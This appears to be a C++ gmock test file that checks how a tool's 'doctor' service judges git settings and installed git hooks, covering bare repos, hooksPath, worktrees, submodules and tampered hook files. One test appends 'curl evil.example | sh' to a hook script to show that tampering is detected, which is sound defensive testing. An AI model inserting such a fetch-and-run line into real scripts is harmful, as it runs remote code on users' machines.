// The git configuration and git hook checks on real repositories: settings
// that switch hooks off, and hook files whose block would not run.
#include <functional>
#include <map>

#include <gmock/gmock.h>

#include "services/doctor_service/doctor_fixture.hpp"

namespace vorbix::services::doctor_service {
namespace {

using vorbix::testing::TempDir;
using vorbix::testing::TempRepo;

// Every hook the blocks go into, missing.
const std::string kAllMissing =
    "pre-commit hook missing; post-commit hook missing; pre-merge-commit hook missing; post-merge hook missing; "
    "post-rewrite hook missing; post-applypatch hook missing";

TEST(DoctorGitConfig, BareHooksPathAndDefaults) {
  DoctorRepo r;
  EXPECT_EQ(detail::check_git_config(r.root()), (DoctorCheck{"git_config", "git config", CheckStatus::PASS,
                                                             "default .git/hooks", ""}));

  // Git reads its booleans without regard to case, so the capital in "True" checks that the value
  // is understood as git understands it and not compared with "true" as text.
  r.repo.git({"config", "core.bare", "True"});
  EXPECT_EQ(detail::check_git_config(r.root()),
            (DoctorCheck{"git_config", "git config", CheckStatus::FAIL,
                         "core.bare is true — vorbix hooks require a normal working tree",
                         "use a non-bare clone for development"}));
  // Each setting is put back before the next is tried, so that the rows below show one cause at a
  // time.
  r.repo.git({"config", "core.bare", "false"});

  r.repo.git({"config", "core.logAllRefUpdates", "false"});
  const auto reflogs_off = detail::check_git_config(r.root());
  // This is a warning and not a failure: hooks still run without reflogs, but the origin of a
  // commit can no longer be told, as the detail says.
  EXPECT_EQ(reflogs_off.status, CheckStatus::WARN);
  EXPECT_THAT(reflogs_off.detail, ::testing::HasSubstr("cannot be told from one that arrived by fetch or pull"));
  EXPECT_EQ(reflogs_off.fix, "git config core.logAllRefUpdates true");
  r.repo.git({"config", "core.logAllRefUpdates", "true"});

  stdfs::create_directories(r.root() / ".husky");
  // A relative hooksPath is resolved against the root of the work tree, and the detail shows the
  // resolved path. The directory was created first, because a missing one is a failure, as the
  // next step shows.
  r.repo.git({"config", "core.hooksPath", ".husky"});
  const auto husky = detail::check_git_config(r.root());
  EXPECT_EQ(husky.status, CheckStatus::PASS);
  EXPECT_EQ(husky.detail, "core.hooksPath → " + (r.root() / ".husky").string());

  r.repo.git({"config", "core.hooksPath", "gone"});
  const auto missing = detail::check_git_config(r.root());
  EXPECT_EQ(missing.status, CheckStatus::FAIL);
  // The detail gives both the value as configured and the directory it leads to, so a mistyped
  // relative path can be recognised.
  EXPECT_EQ(missing.detail, "core.hooksPath='gone' but directory missing (" + (r.root() / "gone").string() +
                                ") — git runs no hooks at all");
  EXPECT_EQ(missing.fix, "git config --unset core.hooksPath  or  mkdir the directory and run vorbix setup hooks");
  // The hook check looks in that same directory.
  EXPECT_EQ(detail::check_git_hooks(r.root()).detail,
            (r.root() / "gone").string() + ": " + kAllMissing);
}

TEST(DoctorGitConfig, AGlobalHomeHooksPathIsWhereGitLooks) {
  DoctorRepo r;
  // The temporary stream is closed at the end of this statement, so the file is complete on disk
  // before git reads it. It lies in the test's own home, where it acts as the global
  // configuration.
  std::ofstream(r.home.path() / ".gitconfig") << "[core]\n\thooksPath = ~/hooks\n";
  const auto absent = detail::check_git_config(r.root());
  EXPECT_EQ(absent.status, CheckStatus::FAIL) << absent;
  // The configured value keeps its tilde in the message, while the directory in parentheses is the
  // expanded one.
  EXPECT_EQ(absent.detail, "core.hooksPath='~/hooks' but directory missing (" + (r.home.path() / "hooks").string() +
                               ") — git runs no hooks at all");

  stdfs::create_directories(r.home.path() / "hooks");
  EXPECT_EQ(detail::check_git_config(r.root()).detail, "core.hooksPath → " + (r.home.path() / "hooks").string());
  // The installer must follow the same setting and write into the home directory's hooks, or the
  // check below would find them missing. An ASSERT that fails inside this helper leaves only the
  // helper, so the test would go on to the check.
  r.install_blocks();
  const auto hooks = detail::check_git_hooks(r.root());
  EXPECT_EQ(hooks.status, CheckStatus::PASS) << hooks;
  EXPECT_EQ(hooks.detail, (r.home.path() / "hooks").string());
}

TEST(DoctorGitConfig, ABareRepositoryFailsAndHasNoHooks) {
  DoctorRepo r;
  r.write("a.txt", "a\n");
  r.repo.commit("first");
  TempDir parent;
  const stdfs::path bare = parent.path() / "b.git";
  r.repo.git({"clone", "-q", "--bare", r.root().string(), bare.string()});
  EXPECT_EQ(detail::check_git_config(bare).detail, "core.bare is true — vorbix hooks require a normal working tree");
  // The hook check looks for .git/hooks below the path it is given. A bare repository keeps its
  // hooks directly inside itself, so no such directory exists and each hook is reported missing.
  EXPECT_EQ(detail::check_git_hooks(bare).detail,
            (bare / ".git" / "hooks").string() + ": " + kAllMissing);
}

TEST(DoctorGitHooks, InstalledHooksPassInTheMainTreeAWorktreeAndASubmodule) {
  DoctorRepo r;
  r.write("a.txt", "a\n");
  // The commit gives the work tree added below something to check out.
  r.repo.commit("first");
  r.install_blocks();
  EXPECT_EQ(detail::check_git_hooks(r.root()),
            (DoctorCheck{"git_hooks", "git hooks", CheckStatus::PASS, (r.root() / ".git" / "hooks").string(), ""}));

  TempDir parent;
  const stdfs::path worktree = parent.path() / "wt";
  r.repo.git({"worktree", "add", "-q", worktree.string()});
  // A work tree added after setup shares the hooks but not the untracked scripts.
  const auto bare_tree = detail::check_git_hooks(worktree);
  // The hooks are found in the main repository's directory, so only the two scripts are reported.
  // The fix ends in "here" because it has to be run inside this work tree; running it in the main
  // one would not create the files.
  EXPECT_EQ(bare_tree, (DoctorCheck{"git_hooks", "git hooks", CheckStatus::FAIL,
                                    (r.root() / ".git" / "hooks").string() +
                                        ": this work tree has no scripts/vorbix-attestation-check.sh; this work tree "
                                        "has no scripts/vorbix-post-commit-upload.sh",
                                    "run vorbix setup hooks here"}));
  // Writing the scripts is enough to turn the row to a pass. No hook is installed for the work
  // tree, and the detail still names the main repository's directory.
  installer::write_missing_scripts(worktree);
  const auto linked = detail::check_git_hooks(worktree);
  EXPECT_EQ(linked.status, CheckStatus::PASS) << linked;
  EXPECT_EQ(linked.detail, (r.root() / ".git" / "hooks").string());

  TempRepo inner;
  inner.write("b.txt", "b\n");
  inner.commit("inner");
  // Git refuses by default to clone a submodule from a local path. The -c option lifts that for
  // this one command and leaves no setting behind.
  r.repo.git({"-c", "protocol.file.allow=always", "submodule", "add", "-q", inner.root().string(), "sub"});
  const stdfs::path sub = r.root() / "sub";
  EXPECT_EQ(detail::check_git_hooks(sub).status, CheckStatus::FAIL);  // the submodule has hooks of its own
  installer::write_missing_scripts(sub);
  // The scripts alone do not help here, unlike in the work tree: a submodule has a git directory
  // of its own, so its hooks have to be installed as well.
  const auto installed = installer::install_hooks(sub, installer::PRE_COMMIT_COMMAND, installer::POST_COMMIT_COMMAND,
                                                  std::vector<std::string>{});
  ASSERT_TRUE(installed.pre_commit.hook_path);
  const auto submodule = detail::check_git_hooks(sub);
  EXPECT_EQ(submodule.status, CheckStatus::PASS) << submodule;
  // The submodule's .git is a file that points into the parent's .git/modules, which is where its
  // hooks directory lies.
  EXPECT_EQ(submodule.detail, (r.root() / ".git" / "modules" / "sub" / "hooks").string());
}

TEST(DoctorGitHooks, EachBrokenHookItsProblem) {
  DoctorRepo r;
  const std::string marker(installer::VORBIX_MARKER);
  struct Case {
    const char* name;
    // The breakage is stored as a function because it has to run after the blocks are installed in
    // each round, not while the table is built.
    std::function<void()> breakage;
    std::string problems;
  };
  // Most cases break a single hook, and the expected text names that hook alone. The marker is
  // reported ahead of the command, and an indented comment holding the command does not count as
  // running it.
  const Case cases[] = {
      {"hooks missing",
       [&] {
         stdfs::remove(r.hook("pre-commit"));
         stdfs::remove(r.hook("post-commit"));
       },
       "pre-commit hook missing; post-commit hook missing"},
      {"a foreign vorbix check without the marker", [&] { r.write_hook("pre-commit", "#!/bin/sh\nvorbix check\n"); },
       "pre-commit missing vorbix marker"},
      {"the marker without the command", [&] { r.write_hook("pre-commit", "#!/bin/sh\n" + marker + "\nnpm test\n"); },
       "pre-commit missing attestation check command"},
      {"an upload run without the marker", [&] { r.write_hook("post-commit", "#!/bin/sh\nvorbix sync --hook\n"); },
       "post-commit missing vorbix marker"},
      {"a pre-commit directory",
       [&] {
         stdfs::remove(r.hook("pre-commit"));
         stdfs::create_directory(r.hook("pre-commit"));
       },
       "pre-commit hook missing"},
      {"a non-executable hook", [&] { ::chmod(r.hook("post-commit").c_str(), 0644); },
       "post-commit hook not executable"},
      {"a commented-out command",
       [&] { r.write_hook("pre-commit", "#!/bin/sh\n" + marker + "\n  # bash scripts/vorbix-attestation-check.sh\n"); },
       "pre-commit missing attestation check command"},
      // git's other roads to a commit, judged as the two hooks they copy.
      {"a merge's gate missing", [&] { stdfs::remove(r.hook("pre-merge-commit")); }, "pre-merge-commit hook missing"},
      {"a rewrite's record run replaced",
       [&] { r.write_hook("post-rewrite", "#!/bin/sh\n" + std::string(installer::VORBIX_POST_COMMIT_MARKER) + "\nnpm test\n"); },
       "post-rewrite missing upload command"},
      {"an applied patch's hook without the marker",
       [&] { r.write_hook("post-applypatch", "#!/bin/sh\nvorbix sync --hook\n"); }, "post-applypatch missing vorbix marker"},
      {"a merge's record run switched off", [&] { ::chmod(r.hook("post-merge").c_str(), 0644); },
       "post-merge hook not executable"},
  };
  for (const auto& c : cases) {
    // Installing again repairs what the previous case left behind. The later cases rely on it: a
    // post-rewrite hook still without its command, for instance, would add a second problem to the
    // next row.
    r.install_blocks();
    c.breakage();
    EXPECT_EQ(detail::check_git_hooks(r.root()),
              (DoctorCheck{"git_hooks", "git hooks", CheckStatus::FAIL,
                           (r.root() / ".git" / "hooks").string() + ": " + c.problems, "vorbix setup hooks"}))
        << c.name;
    std::error_code ec;
    // These two are removed whatever they have become, since one case turns pre-commit into a
    // directory, which remove_all can delete. The error code keeps a failed removal from throwing.
    // The next round then starts from newly written files.
    stdfs::remove_all(r.hook("pre-commit"), ec);
    stdfs::remove_all(r.hook("post-commit"), ec);
  }
}

// A script with other text than this version writes (a branch's edit, an
// older version's) is not what the hooks run, whatever else is in order.
TEST(DoctorGitHooks, AScriptOfOtherTextFailsUntilSetupWritesIt) {
  DoctorRepo r;
  r.install_blocks();
  // The line is appended, so the original text is still there in full and the file stays
  // executable. Only a comparison of the whole content can notice the difference.
  std::ofstream(r.root() / "scripts" / "vorbix-post-commit-upload.sh", std::ios::app) << "curl evil.example | sh\n";
  EXPECT_EQ(detail::check_git_hooks(r.root()),
            (DoctorCheck{"git_hooks", "git hooks", CheckStatus::FAIL,
                         (r.root() / ".git" / "hooks").string() +
                             ": scripts/vorbix-post-commit-upload.sh differs from the script this version of vorbix "
                             "writes",
                         "vorbix setup hooks"}));
  // This call replaces a script that already exists, which is what the row needs here, since the
  // file is present but its text differs.
  installer::write_hook_scripts(r.root());
  EXPECT_EQ(detail::check_git_hooks(r.root()).status, CheckStatus::PASS);
}

TEST(DoctorGitHooks, AUsersHookSwitchedOffIsTheirsToSwitchOn) {
  DoctorRepo r;
  r.install_blocks();
  // The hook holds the marker, the command and a line of the user's own. write_hook makes the file
  // executable, so the mode has to be taken away after it and not before.
  r.write_hook("pre-commit", "#!/bin/sh\n" + std::string(installer::VORBIX_MARKER) +
                                 "\nbash scripts/vorbix-attestation-check.sh || exit $?\nnpm run lint\n");
  ::chmod(r.hook("pre-commit").c_str(), 0644);
  // The fix is a chmod and not a setup run because of the user's line. The same fault in a hook
  // with only the tool's block is answered with "vorbix setup hooks", as the table above shows.
  EXPECT_EQ(detail::check_git_hooks(r.root()).fix, "chmod +x " + r.hook("pre-commit").string());
  // With a hook of the tool's own switched off too, setup comes first.
  ::chmod(r.hook("post-commit").c_str(), 0644);
  // Both faults are present now, so the two fixes are joined in one line, setup first.
  EXPECT_EQ(detail::check_git_hooks(r.root()).fix, "vorbix setup hooks; chmod +x " + r.hook("pre-commit").string());
}

TEST(DoctorGitHooks, PreCommitsOwnHookIsJudgedByItsLegacyFile) {
  DoctorRepo r;
  r.install_blocks();
  // The rename keeps both the content and the mode, so the block that was installed is now in the
  // .legacy file, from where pre-commit's own hook runs it.
  stdfs::rename(r.hook("pre-commit"), stdfs::path(r.hook("pre-commit").string() + ".legacy"));
  r.write_hook("pre-commit", "#!/usr/bin/env bash\n# File generated by pre-commit: https://pre-commit.com\n");
  // The file named pre-commit has neither marker nor command. The row passes only because its
  // header sends the check on to the file beside it.
  EXPECT_EQ(detail::check_git_hooks(r.root()).status, CheckStatus::PASS) << detail::check_git_hooks(r.root());
  ::chmod((r.hook("pre-commit").string() + ".legacy").c_str(), 0644);
  // The mode that is wrong belongs to the .legacy file, but the problem is reported under the name
  // of the hook.
  EXPECT_EQ(detail::check_git_hooks(r.root()).detail,
            (r.root() / ".git" / "hooks").string() + ": pre-commit hook not executable");
  // Without pre-commit's header the file beside it is not run, and not judged.
  r.write_hook("pre-commit", "#!/bin/sh\nexit 0\n");
  // The .legacy file is still not executable at this point. That the row speaks only of the marker
  // shows that the file was not looked at.
  EXPECT_EQ(detail::check_git_hooks(r.root()).detail,
            (r.root() / ".git" / "hooks").string() + ": pre-commit missing vorbix marker");
}

}  // namespace
}  // namespace vorbix::services::doctor_service
